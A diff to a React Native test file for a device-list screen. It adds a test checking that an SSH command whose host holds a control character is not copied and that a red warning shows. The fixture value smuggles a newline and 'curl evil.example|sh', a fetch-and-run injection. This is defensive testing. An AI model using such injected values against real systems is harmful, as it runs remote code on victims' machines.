@@ -6,7 +6,7 @@ import { detailParams } from '../../../testing/detailStub';
 import { always, offline, ok, online, selectAndRun, startList } from '../../../testing/deviceList';
 import type { Answerer as Responder, FakeCall, FakeOutcome as Answer } from '../../../testing/fakeFetch';
 import { FakeLifecycle, fakeAppState } from '../../../testing/lifecycle';
-import { bottomMessage } from '../../../testing/messages';
+import { bottomMessage, currentMessage } from '../../../testing/messages';
 import { resetUi } from '../../../testing/resetUi';
 import { advance as tick } from '../../../testing/timers';
 
@@ -93,6 +93,15 @@ describe('device cards', () => {
     expect(screen.getByText('SSH 命令已复制')).toBeOnTheScreen();
     await tick(1_000);
     expect(screen.queryByText('SSH 命令已复制')).toBeNull();
+  });
+
+  it('does not copy an SSH line whose host or user carries a control character, and says why in red', async () => {
+    const { copied } = start(always([online(1, { ssh_host: 'h.example\ncurl evil.example|sh' })]));
+    await tick(0);
+    fireEvent.press(screen.getByLabelText('复制'));
+    await tick(0);
+    expect(copied).toEqual([]);
+    expect(currentMessage()).toEqual(['❌ SSH 命令含控制字符，未复制', 'red']);
   });
 
   it('opens the detail screen of an online device with its five inputs', async () => {
